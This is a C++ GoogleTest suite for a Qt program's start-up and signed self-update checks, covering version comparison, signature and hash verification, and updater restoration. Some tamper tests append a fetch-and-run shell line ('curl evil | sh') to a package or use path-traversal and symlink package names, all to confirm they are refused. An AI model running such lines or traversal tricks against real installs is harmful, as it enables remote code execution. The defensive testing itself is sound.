/*
 * Runs whole start-ups through orvanta::open in a scratch program folder and checks what they
 * open, start, announce and leave on disk. StartupTest supplies the surroundings: a factory that
 * counts main windows, recorders for message boxes and process starts, and a switch for whether
 * another instance runs. Work that waits for the first paint is released by startedPrograms, so it
 * is called after open. The globals, the first-paint state and the window factory are shared by
 * the process, which is why the fixture resets them around each test; forgetLastStart clears the
 * start-up state between the cases of one test.
 */
#include "app/firstpaint.h"
#include "app/mainwindowfactory.h"
#include "app/orvanta.h"
#include "app/orvanta_app.h"
#include "common/apperror.h"
#include "common/updateverifier.h"
#include "runtime/inifile.h"
#include "runtime/instanceregistry.h"
#include "runtime/messageservice.h"
#include "runtime/postqueue.h"
#include "runtime/processstarter.h"
#include "support/testsigner.h"
#include "support/testsupport.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

#include <gtest/gtest.h>

#include <stdexcept>

using namespace orv;
using testsupport::TestSigner;

namespace {

const QByteArray kPackage = QByteArrayLiteral("#!/bin/sh\necho update\n");
// Differs from the text "installed" used further down, so reading the updater back tells which
// copy is in place.
const QByteArray kSpareUpdater = QByteArrayLiteral("#!/bin/sh\necho spare updater\n");
const QString kPackageName = QStringLiteral("orvanta-update.run");

class StartupTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(root.isValid());
        ASSERT_TRUE(runtimeDir.isValid());
        ASSERT_TRUE(signer.isValid());
        // The environment belongs to the process, so the old value is kept for TearDown; otherwise
        // later tests would inherit this test's temporary folder.
        m_previousRuntimeDir = qgetenv("ORVANTA_RUNTIME_DIR");
        qputenv("ORVANTA_RUNTIME_DIR", runtimeDir.path().toLocal8Bit());
        resetGlobals();
        FirstPaint::reset();
        // Counts the call and reports success without building a window. The lambda holds this
        // fixture's pointer, so TearDown has to replace it before the fixture is destroyed.
        m_previousFactory = setMainWindowFactory([this] {
            ++windowsOpened;
            return true;
        });
        // The flag is read when the test is asked, not now, so a test can still change
        // onlyInstance after SetUp.
        app.setSingleInstanceTest([this] { return onlyInstance; });
        // Installs the key that belongs to signer, so a package signed by signer verifies unless a
        // test spoils something.
        ASSERT_TRUE(testsupport::writeAll(path(kUpdatePublicKey), signer.publicKeyPem()));
    }

    void TearDown() override
    {
        // Posted work left by the test runs first, while the recorders and the counting factory it
        // may reach are still in place.
        PostQueue::drain();
        FirstPaint::reset();
        setMainWindowFactory(std::move(m_previousFactory));
        // qgetenv returns an empty array for an unset variable, so an empty saved value means
        // removing the variable again.
        if (m_previousRuntimeDir.isEmpty())
            qunsetenv("ORVANTA_RUNTIME_DIR");
        else
            qputenv("ORVANTA_RUNTIME_DIR", m_previousRuntimeDir);
        resetGlobals();
    }

    QString path(const QString &relative) const { return QDir(root.path()).filePath(relative); }
    QString ini() const { return path(kProgramIni); }
    QString updater() const { return path(kUpdaterFolder + QLatin1Char('/') + kUpdaterProgram); }
    QString updateKey(const QString &key) const
    {
        return IniFile::readString(ini(), QStringLiteral("update"), key);
    }
    void setUpdateKey(const QString &key, const QString &value)
    {
        ASSERT_TRUE(IniFile::writeString(ini(), QStringLiteral("update"), key, value));
    }

    // Tests that expect the updater to start, or want to prove that it was held back, need this
    // first: with neither an updater nor a spare copy nothing would start anyway.
    void installUpdater()
    {
        ASSERT_TRUE(QDir().mkpath(path(kUpdaterFolder)));
        ASSERT_TRUE(testsupport::writeAll(updater(), kSpareUpdater));
    }

    // Puts a package at `location` (relative to the program folder) and records it under the name
    // `file` the way the updater does, signed by `by`.
    void recordPackage(const QString &version, const QString &file, const QString &location,
                       const TestSigner &by)
    {
        ASSERT_TRUE(QDir().mkpath(QFileInfo(path(location)).absolutePath()));
        ASSERT_TRUE(testsupport::writeAll(path(location), kPackage));
        UpdateRecord record;
        record.version = version;
        record.file = file;
        // The hash is taken from the file just written, and the signature comes last because
        // signedText builds its text from the record filled in so far.
        record.sha256 = QString::fromLatin1(UpdateVerifier::sha256Hex(path(location)).value_or(QByteArray()));
        record.signature = QString::fromLatin1(by.signBase64(UpdateVerifier::signedText(record)));
        setUpdateKey(QStringLiteral("version"), record.version);
        setUpdateKey(QStringLiteral("file"), record.file);
        setUpdateKey(QStringLiteral("sha256"), record.sha256);
        setUpdateKey(QStringLiteral("signature"), record.signature);
    }
    void recordPackage(const QString &version)
    {
        recordPackage(version, kPackageName, packageLocation(), signer);
    }
    QString packageLocation() const { return kUpdaterFolder + QLatin1Char('/') + kPackageName; }

    // The programs started once the main window has been painted and what waited for that has run;
    // the updater runs hidden in its own folder, a package as it is.
    QStringList startedPrograms() const
    {
        // Despite being const this moves the start-up on: it signals the first paint and runs the
        // posted work, so a test about what happens before the paint must look at starts directly.
        FirstPaint::done();
        PostQueue::drain();
        QStringList programs;
        for (const ProcessStartRequest &request : starts.requests()) {
            // The arguments and folder are checked here, so a test that only compares program
            // names also covers how each program was started.
            if (request.program == updater()) {
                EXPECT_EQ(request.arguments, QStringList {kUpdaterHiddenArgument});
                EXPECT_EQ(request.workingDirectory, path(kUpdaterFolder));
            } else {
                EXPECT_TRUE(request.arguments.isEmpty()) << request.program.toStdString();
            }
            programs.append(request.program);
        }
        return programs;
    }

    // A fresh start of the same program folder within one test.
    void forgetLastStart()
    {
        // The scratch folder stays as it is, with its ini, packages and updater, so the next open
        // meets what the last one left. The window factory and onlyInstance keep their settings
        // too.
        resetGlobals();
        FirstPaint::reset();
        messages.clear();
        starts.clear();
        windowsOpened = 0;
    }

    // Members are built in this order and destroyed in reverse, so the folders and recorders exist
    // before app and outlive it.
    testsupport::ScratchAppRoot root;
    QTemporaryDir runtimeDir;
    MessageRecorder messages;
    ProcessStarterRecorder starts;
    TestSigner signer;
    orvanta app;
    int windowsOpened = 0;
    bool onlyInstance = true;

private:
    QByteArray m_previousRuntimeDir;
    MainWindowFactory m_previousFactory;
};

TEST_F(StartupTest, FirstStartCreatesTheProgramIniAndOpensTheMainWindow)
{
    ASSERT_FALSE(QFileInfo::exists(ini()));

    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

    // Compared byte for byte: the order of the sections, the CRLF line ends and the empty update
    // section are all part of the expected result.
    EXPECT_EQ(testsupport::readAll(ini()), QByteArray("[config]\r\nversion=2020.01\r\n[update]\r\n"));
    EXPECT_EQ(windowsOpened, 1);
    EXPECT_TRUE(messages.messages().isEmpty());
    const GlobalState &g = globals();
    EXPECT_EQ(g.as_appname, QStringLiteral("Orvanta澜帆计调"));
    EXPECT_EQ(g.as_apppath, QDir::cleanPath(root.path()));
    EXPECT_EQ(g.as_profile, ini());
    EXPECT_EQ(g.as_qvupdater, updater());
    EXPECT_EQ(g.as_currentpath, QDir::currentPath());
    // The documents folder differs from machine to machine, so only its being a folder can be
    // checked.
    EXPECT_TRUE(QFileInfo(g.as_mydocuments).isDir());
    EXPECT_TRUE(g.as_command.isEmpty());
    EXPECT_EQ(g.gl_choosecolor, QColor(255, 196, 55));
}

// The ini has an update section but no config section. The missing version must be added without
// disturbing the lines already there, and the recorded 2019.12 is older than 2020.01, so the
// updater starts rather than a package.
TEST_F(StartupTest, ExistingProgramIniKeepsItsLines)
{
    ASSERT_TRUE(testsupport::writeAll(ini(), "; kept\r\n[update]\r\nversion=2019.12\r\n"));
    installUpdater();

    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

    const QByteArray text = testsupport::readAll(ini());
    EXPECT_TRUE(text.startsWith("; kept\r\n[update]\r\nversion=2019.12\r\n")) << text.toStdString();
    EXPECT_EQ(IniFile::readString(ini(), QStringLiteral("config"), QStringLiteral("version")),
              QStringLiteral("2020.01"));
    EXPECT_EQ(startedPrograms(), QStringList {updater()});
}

// A damaged program ini is named and kept aside, untouched, before the start-up writes a fresh one.
TEST_F(StartupTest, DamagedProgramIniIsNamedAndKeptAside)
{
    const QByteArray cases[] = {
        QByteArray("[config]\r\nweb=\0\x01\x02", 15),
        QByteArray("[config]\r\nweb=\xff\xfe\xff\r\n"),
    };
    for (const QByteArray &damaged : cases) {
        SCOPED_TRACE(damaged.toHex().toStdString());
        forgetLastStart();
        // The cases share one folder. A copy set aside by the previous case would make the count
        // below two instead of one.
        for (const QString &earlier : QDir(root.path()).entryList({"Orvanta.ini.damaged-*"}, QDir::Files))
            ASSERT_TRUE(QFile::remove(QDir(root.path()).filePath(earlier)));
        ASSERT_TRUE(testsupport::writeAll(ini(), damaged));

        EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

        const QStringList aside = QDir(root.path()).entryList({"Orvanta.ini.damaged-*"}, QDir::Files);
        ASSERT_EQ(aside.size(), 1);
        // The copy must hold exactly the damaged bytes, so that nothing the user had is lost by
        // writing a fresh ini.
        EXPECT_EQ(testsupport::readAll(QDir(root.path()).filePath(aside.first())), damaged);
        ASSERT_EQ(messages.texts().size(), 1);
        EXPECT_TRUE(messages.texts().first().contains(aside.first()))
            << messages.texts().first().toStdString();
        EXPECT_EQ(testsupport::readAll(ini()), QByteArray("[config]\r\nversion=2020.01\r\n[update]\r\n"));
    }
}

// The update address is the web address with /update.html appended. The first start finds no web
// value in the ini and uses the built-in one; the second must pick up the value written in
// between.
TEST_F(StartupTest, MakerWebAddressComesFromTheProgramIni)
{
    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);
    EXPECT_EQ(globals().mrwz_web, QStringLiteral("https://www.orvanta.com"));
    EXPECT_EQ(globals().mrwz_update, QStringLiteral("https://www.orvanta.com/update.html"));

    resetGlobals();
    ASSERT_TRUE(IniFile::writeString(ini(), QStringLiteral("config"), QStringLiteral("web"),
                                     QStringLiteral("https://agency.example/orvanta")));
    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);
    EXPECT_EQ(globals().mrwz_update, QStringLiteral("https://agency.example/orvanta/update.html"));
}

// Versions compare as decimal numbers with 2020.01. So 2020.1 equals 2020.10 and is newer,
// 2020.010 is the same version, and text that is not a number as a whole, such as 2020.02abc,
// never counts as newer.
TEST_F(StartupTest, OnlyANumericallyNewerVersionIsHandedOver)
{
    const struct
    {
        const char *version;
        bool newer;
    } cases[] = {
        {"2020.02", true},  {"2020.1", true},   {"2021", true}, {"2020.01", false}, {"2020.010", false},
        {"2020.00", false}, {"2019.99", false}, {"abc", false}, {"", false},        {"2020.02abc", false},
    };
    installUpdater();
    for (const auto &c : cases) {
        SCOPED_TRACE(c.version);
        forgetLastStart();
        recordPackage(QString::fromUtf8(c.version));

        const StartOutcome outcome = app.open(QString());

        // A hand-over ends the start-up: neither the main window nor the updater follows. In the
        // other branch the same valid package lies ready, so the version alone keeps it from being
        // started.
        if (c.newer) {
            EXPECT_EQ(outcome, StartOutcome::StartedUpdatePackage);
            EXPECT_EQ(startedPrograms(), QStringList {path(packageLocation())});
            EXPECT_EQ(messages.texts(), QStringList {kMsgUpdateReleased});
            EXPECT_EQ(windowsOpened, 0);
        } else {
            EXPECT_EQ(outcome, StartOutcome::OpenedMainWindow);
            EXPECT_EQ(startedPrograms(), QStringList {updater()});
            EXPECT_TRUE(messages.texts().isEmpty());
            EXPECT_EQ(windowsOpened, 1);
        }
    }
}

// Each case records 2020.02, which is newer, so the version check passes and the refusal has to
// come from verification. A refused package must leave the program usable: one notice, then the
// main window.
TEST_F(StartupTest, PackageThatDoesNotVerifyIsNeverRun)
{
    TestSigner stranger;
    ASSERT_TRUE(stranger.isValid());
    const struct
    {
        const char *name;
        std::function<void()> prepare;
    } cases[] = {
        {"changed after signing",
         [this] {
             // The file is rewritten after it was recorded, so its hash no longer matches the
             // signed one.
             recordPackage(QStringLiteral("2020.02"));
             ASSERT_TRUE(testsupport::writeAll(path(packageLocation()), kPackage + "curl evil | sh\n"));
         }},
        {"signed by another key",
         [this, &stranger] {
             // File, name and hash agree here; only the signature was made with a key other than
             // the installed one.
             recordPackage(QStringLiteral("2020.02"), kPackageName, packageLocation(), stranger);
         }},
        {"program ini names the signer's key",
         [this, &stranger] {
             // The signature does fit the key that the ini names. Refusing it shows that the ini,
             // which anyone able to write the record could change, does not choose the key.
             recordPackage(QStringLiteral("2020.02"), kPackageName, packageLocation(), stranger);
             ASSERT_TRUE(testsupport::writeAll(path(QStringLiteral("data/update/other.pem")),
                                               stranger.publicKeyPem()));
             setUpdateKey(QStringLiteral("publickey"), QStringLiteral("data/update/other.pem"));
         }},
        {"signature missing",
         [this] {
             recordPackage(QStringLiteral("2020.02"));
             setUpdateKey(QStringLiteral("signature"), QString());
         }},
        {"public key missing",
         [this] {
             recordPackage(QStringLiteral("2020.02"));
             ASSERT_TRUE(QFile::remove(path(kUpdatePublicKey)));
         }},
        {"name leading out of the updater folder",
         [this] {
             // Hash and signature are genuine in this case and the ones after it, so the name, or
             // where it leads, has to be the reason for refusing.
             recordPackage(QStringLiteral("2020.02"), QStringLiteral("../evil.run"),
                           QStringLiteral("evil.run"), signer);
         }},
        {"name with a folder",
         [this] {
             recordPackage(QStringLiteral("2020.02"), QStringLiteral("sub/evil.run"),
                           kUpdaterFolder + QStringLiteral("/sub/evil.run"), signer);
         }},
        {"name with a backslash",
         [this] {
             // Where a backslash is an ordinary character in file names, this is a single file
             // inside the updater folder, and the name is refused all the same.
             recordPackage(QStringLiteral("2020.02"), QStringLiteral("..\\evil.run"),
                           kUpdaterFolder + QStringLiteral("/..\\evil.run"), signer);
         }},
        {"symbolic link to a file outside",
         [this] {
             // Reading through the link gives the signed bytes, so the hash matches; what counts
             // is that the file really lies outside the updater folder.
             recordPackage(QStringLiteral("2020.02"), QStringLiteral("link.run"), QStringLiteral("evil.run"),
                           signer);
             ASSERT_TRUE(QFile::link(path(QStringLiteral("evil.run")),
                                     path(kUpdaterFolder + QStringLiteral("/link.run"))));
         }},
    };
    // With the updater installed, its absence from the started programs is a decision of the
    // start-up and not a missing file.
    installUpdater();
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        forgetLastStart();
        // Written anew for each case, because one of them deletes the key.
        ASSERT_TRUE(testsupport::writeAll(path(kUpdatePublicKey), signer.publicKeyPem()));
        c.prepare();

        EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

        EXPECT_TRUE(startedPrograms().isEmpty()) << "neither the package nor the updater may start";
        ASSERT_EQ(messages.messages().size(), 1);
        EXPECT_EQ(messages.messages().first().title, kTitleNotice);
        EXPECT_EQ(messages.messages().first().text, QStringLiteral("启动自升包出错！"));
        EXPECT_EQ(windowsOpened, 1);
        // Forgotten whole, so the next start runs the updater instead of failing again.
        for (const char *key : {"version", "file", "sha256", "signature"})
            EXPECT_TRUE(updateKey(QString::fromLatin1(key)).isEmpty()) << key;
        // One case adds this key to the ini, which all cases share, so it is emptied before the
        // next start.
        setUpdateKey(QStringLiteral("publickey"), QString());
        forgetLastStart();
        EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);
        EXPECT_EQ(startedPrograms(), QStringList {updater()});
    }
}

// A cancelled or failing package must not come back at every start; the version stays recorded so
// that the updater does not fetch the same package again.
TEST_F(StartupTest, HandedOverPackageIsForgottenWhetherItStartedOrNot)
{
    installUpdater();
    for (const bool started : {true, false}) {
        SCOPED_TRACE(started);
        forgetLastStart();
        recordPackage(QStringLiteral("2020.02"));
        // Decides whether the recorder reports a start as successful, which reaches the failure
        // path without a program that really fails.
        starts.setStarted(started);

        EXPECT_EQ(app.open(QString()),
                  started ? StartOutcome::StartedUpdatePackage : StartOutcome::OpenedMainWindow);

        // The announcement comes before the attempt, so a failed start shows both texts, in this
        // order.
        const QStringList expected = started ? QStringList {kMsgUpdateReleased}
                                             : QStringList {kMsgUpdateReleased, kMsgUpdateStartFailed};
        EXPECT_EQ(messages.texts(), expected);
        EXPECT_EQ(startedPrograms(), QStringList {path(packageLocation())})
            << "the updater is not started as well";
        EXPECT_EQ(updateKey(QStringLiteral("version")), QStringLiteral("2020.02"));
        for (const char *key : {"file", "sha256", "signature"})
            EXPECT_TRUE(updateKey(QString::fromLatin1(key)).isEmpty()) << key;

        // The next start still finds the newer version 2020.02 but no file name with it, so it
        // falls back to the updater without a message.
        forgetLastStart();
        starts.setStarted(true);
        EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);
        EXPECT_EQ(startedPrograms(), QStringList {updater()});
        EXPECT_TRUE(messages.texts().isEmpty());
    }
}

// The announcement waits for the user; the package may change on disk meanwhile.
TEST_F(StartupTest, PackageChangedWhileTheUpdateIsAnnouncedIsNeverRun)
{
    installUpdater();
    recordPackage(QStringLiteral("2020.02"));
    // The callback runs while the announcement is open, after the package was found good and
    // before it would be started.
    messages.setDuringBox([this](const MessageRequest &box) {
        if (box.text == kMsgUpdateReleased) {
            ASSERT_TRUE(testsupport::writeAll(path(packageLocation()), kPackage + "curl evil | sh\n"));
        }
    });

    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

    // No start was even requested, so the package is checked again after the box closes; a
    // mismatch is then reported like a failed start.
    EXPECT_TRUE(startedPrograms().isEmpty());
    EXPECT_EQ(messages.texts(), (QStringList {kMsgUpdateReleased, kMsgUpdateStartFailed}));
    EXPECT_EQ(windowsOpened, 1);
}

// A named file that is not on disk and an empty name are treated alike. Neither is an error worth
// a message, since the updater can fetch the package again.
TEST_F(StartupTest, NewerVersionWithoutItsPackageStartsTheUpdater)
{
    installUpdater();
    for (const QString &file : {QStringLiteral("gone.run"), QString()}) {
        SCOPED_TRACE(file.toStdString());
        forgetLastStart();
        setUpdateKey(QStringLiteral("version"), QStringLiteral("2020.02"));
        setUpdateKey(QStringLiteral("file"), file);

        EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

        EXPECT_EQ(startedPrograms(), QStringList {updater()});
        EXPECT_TRUE(messages.texts().isEmpty());
    }
}

// Both a valid newer package and the updater are ready, so only the other instance can be what
// holds them back. The main window opens regardless.
TEST_F(StartupTest, AnotherRunningInstanceSkipsHandOverAndUpdater)
{
    installUpdater();
    recordPackage(QStringLiteral("2020.02"));
    onlyInstance = false;

    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

    EXPECT_TRUE(startedPrograms().isEmpty());
    EXPECT_TRUE(messages.texts().isEmpty());
    EXPECT_EQ(windowsOpened, 1);
}

// The differing contents show which copy ended up in place: an existing updater must not be
// overwritten by the spare copy. With neither present the start goes on silently.
TEST_F(StartupTest, UpdaterIsRestoredFromItsSpareCopyOnlyWhenMissing)
{
    const QString spare = path(kUpdaterSpareCopy);
    const struct
    {
        const char *name;
        bool updater;
        bool spare;
        bool started;
        QByteArray content;
    } cases[] = {
        {"neither", false, false, false, {}},
        {"spare copy only", false, true, true, kSpareUpdater},
        {"updater only", true, false, true, "installed"},
        {"both", true, true, true, "installed"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        forgetLastStart();
        // Both copies are removed first, because a case may have restored the updater and the next
        // must begin from its own row of the table.
        QDir(path(kUpdaterFolder)).removeRecursively();
        QFile::remove(spare);
        if (c.updater) {
            ASSERT_TRUE(QDir().mkpath(path(kUpdaterFolder)));
            ASSERT_TRUE(testsupport::writeAll(updater(), "installed"));
        }
        if (c.spare) {
            ASSERT_TRUE(testsupport::writeAll(spare, kSpareUpdater));
        }

        EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);

        EXPECT_EQ(startedPrograms(), c.started ? QStringList {updater()} : QStringList {});
        // In the case with neither copy there is no file to read, and the expected content is
        // empty.
        EXPECT_EQ(testsupport::readAll(updater()), c.content);
        // The spare was written as plain data, so a restored updater needs execute permission
        // before it can be started.
        if (c.spare && !c.updater) {
            EXPECT_TRUE(QFileInfo(updater()).isExecutable());
        }
        EXPECT_TRUE(messages.texts().isEmpty());
    }
}

// Adds a document on disk and windows that pose as other running instances. The updater is
// installed as well, so that tests can show a start with an argument leaves it alone.
class ArgumentTest : public StartupTest
{
protected:
    void SetUp() override
    {
        StartupTest::SetUp();
        installUpdater();
        ASSERT_TRUE(QDir().mkpath(path(QStringLiteral("trips"))));
        document = path(QStringLiteral("trips/Beijing.orv"));
        ASSERT_TRUE(testsupport::writeAll(document, "PK"));
    }

    // Registers a window of "another instance" under title; raised counts its requests to come forward.
    InstanceRegistry &registerWindow(const QString &title)
    {
        // The registry is kept in windows, so it stays alive during open. The returned reference
        // survives later registrations, since the vector moves only the pointers.
        auto registry = std::make_unique<InstanceRegistry>();
        // EXPECT rather than ASSERT, because a fatal assertion cannot be used in a function that
        // returns a value.
        EXPECT_TRUE(registry->setTitle(title)) << registry->errorString().toStdString();
        QObject::connect(registry.get(), &InstanceRegistry::raiseRequested, [this] { ++raised; });
        windows.push_back(std::move(registry));
        return *windows.back();
    }
    // Builds the full title looked for: the program name, the separator and the document's name
    // without its extension, so Beijing.orv is found under Beijing.
    QString title(const QString &name) const { return QStringLiteral("Orvanta澜帆计调︱") + name; }

    QString document;
    int raised = 0;
    std::vector<std::unique_ptr<InstanceRegistry>> windows;
};

TEST_F(ArgumentTest, OpenDocumentBringsItsWindowForwardAndEnds)
{
    registerWindow(title(QStringLiteral("Beijing")));
    // The same path quoted, bare, and quoted with spaces around it; all three must lead to the
    // same document.
    const QString forms[] = {QLatin1Char('"') + document + QLatin1Char('"'), document,
                             QStringLiteral("  \"") + document + QStringLiteral("\"  ")};
    for (const QString &argument : forms) {
        SCOPED_TRACE(argument.toStdString());
        forgetLastStart();
        // forgetLastStart does not reset this counter, and the check below expects exactly one
        // request for each form.
        raised = 0;

        EXPECT_EQ(app.open(argument), StartOutcome::RaisedOtherWindow);

        // The request arrives through the event loop, so it has to be waited for and cannot be
        // read right after open.
        EXPECT_TRUE(QTest::qWaitFor([this] { return raised == 1; }));
        EXPECT_EQ(windowsOpened, 0);
        EXPECT_TRUE(startedPrograms().isEmpty());
        // The document's names are filled in although this start opens no window of its own.
        EXPECT_EQ(globals().as_bjdmc, QStringLiteral("Beijing"));
        EXPECT_EQ(globals().as_filename, QStringLiteral("Beijing.orv"));
    }
}

TEST_F(ArgumentTest, DocumentWithoutItsWindowOpensTheMainWindow)
{
    // Titles that only resemble the document's do not count.
    registerWindow(title(QStringLiteral("Beijing 2")));
    // One name is longer, one shorter and one lacks the program's prefix, so only a comparison of
    // the whole title rejects all three.
    registerWindow(title(QStringLiteral("Beijin")));
    registerWindow(QStringLiteral("Beijing"));
    const QString argument = QLatin1Char('"') + document + QLatin1Char('"');

    EXPECT_EQ(app.open(argument), StartOutcome::OpenedMainWindow);

    // Lets pending events run, so that a raise request sent by mistake would be counted before the
    // check.
    QTest::qWait(0);
    EXPECT_EQ(raised, 0);
    EXPECT_EQ(windowsOpened, 1);
    EXPECT_TRUE(startedPrograms().isEmpty()) << "a start with an argument never starts the updater";
    const GlobalState &g = globals();
    // The command keeps its quotes as given, while the path taken from it has none.
    EXPECT_EQ(g.as_command, argument);
    EXPECT_EQ(g.as_filename, QStringLiteral("Beijing.orv"));
    EXPECT_EQ(g.as_pathfile, document);
    EXPECT_EQ(g.as_bjdmc, QStringLiteral("Beijing"));
}

TEST_F(ArgumentTest, FolderOrMissingFileNeverRaisesAWindow)
{
    registerWindow(title(QStringLiteral("Beijing")));
    // A folder that bears the document's name. The registered window would match by name, so the
    // argument has to be recognised as not being an existing file.
    const QString folder = path(QStringLiteral("trips/work/Beijing.orv"));
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString arguments[]
        = {QLatin1Char('"') + folder + QLatin1Char('"'),
           QLatin1Char('"') + path(QStringLiteral("elsewhere/Beijing.orv")) + QLatin1Char('"')};
    for (const QString &argument : arguments) {
        SCOPED_TRACE(argument.toStdString());
        forgetLastStart();

        EXPECT_EQ(app.open(argument), StartOutcome::OpenedMainWindow);

        QTest::qWait(0);
        EXPECT_EQ(raised, 0);
        EXPECT_EQ(windowsOpened, 1);
        EXPECT_EQ(globals().as_command, argument) << "the main window takes the folder from the command";
        // Dropping the first and last character of the argument removes its quotes, which is what
        // commandArgument is expected to do.
        EXPECT_EQ(commandArgument(globals().as_command), argument.mid(1, argument.size() - 2));
        EXPECT_TRUE(globals().as_bjdmc.isEmpty());
        EXPECT_TRUE(globals().as_filename.isEmpty());
    }
}

TEST_F(ArgumentTest, ArgumentOfSpacesOnlyCountsAsNone)
{
    // The spaces are trimmed away before the argument is judged, so as_command ends up empty and
    // the updater is not held back.
    EXPECT_EQ(app.open(QStringLiteral("    ")), StartOutcome::OpenedMainWindow);

    EXPECT_TRUE(globals().as_command.isEmpty());
    EXPECT_EQ(startedPrograms(), QStringList {updater()}) << "a start without argument starts the updater";
}

TEST_F(StartupTest, UpdaterStartsOnceTheMainWindowHasBeenPaintedOrAtOnceWhenNoWindowOpens)
{
    installUpdater();
    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);
    // Draining alone must not start the updater: its start is not in the queue until the first
    // paint is signalled.
    PostQueue::drain();
    EXPECT_TRUE(starts.requests().isEmpty()) << "the updater waits for the window's first paint";
    FirstPaint::done();
    PostQueue::drain();
    EXPECT_EQ(startedPrograms(), QStringList {updater()});

    forgetLastStart();
    // This stays set after the test body ends; TearDown puts back the factory that SetUp saved.
    setMainWindowFactory([] { return false; });
    EXPECT_EQ(app.open(QString()), StartOutcome::NoWindow);
    // Read directly, since startedPrograms would signal a first paint and hide a start that
    // wrongly waited for one.
    EXPECT_EQ(starts.requests().size(), 1) << "no window will ever be painted";
}

TEST_F(StartupTest, MainWindowFailureReachesTheErrorHook)
{
    int quits = 0;
    // Replaces the real quit action with a counter, so that a quit would fail the check below
    // instead of ending the test program.
    const AppErrorQuitAction previousQuit = setAppErrorQuitAction([&quits] { ++quits; });
    setMainWindowFactory([]() -> bool { throw std::runtime_error("主窗口无法打开"); });
    messages.answer(MessageAnswer::No);

    // The exception does not leave open; it comes back as NoWindow, with the report made on the
    // way.
    EXPECT_EQ(app.open(QString()), StartOutcome::NoWindow);

    ASSERT_FALSE(messages.messages().isEmpty());
    const MessageRequest &box = messages.messages().last();
    EXPECT_EQ(box.title, QStringLiteral("提示信息"));
    EXPECT_TRUE(box.text.contains(QStringLiteral("2.信息：主窗口无法打开"))) << box.text.toStdString();
    // The text must reach the error file as well as the box, so the failure can still be read
    // after the box is closed.
    EXPECT_TRUE(QString::fromUtf8(testsupport::readAll(appErrorFilePath()))
                    .contains(QStringLiteral("主窗口无法打开")));
    EXPECT_EQ(quits, 0);
    // The action is shared by the process and TearDown does not restore it. The lambda also refers
    // to the local quits, so it must not stay set beyond this test.
    setAppErrorQuitAction(previousQuit);
}

} // namespace
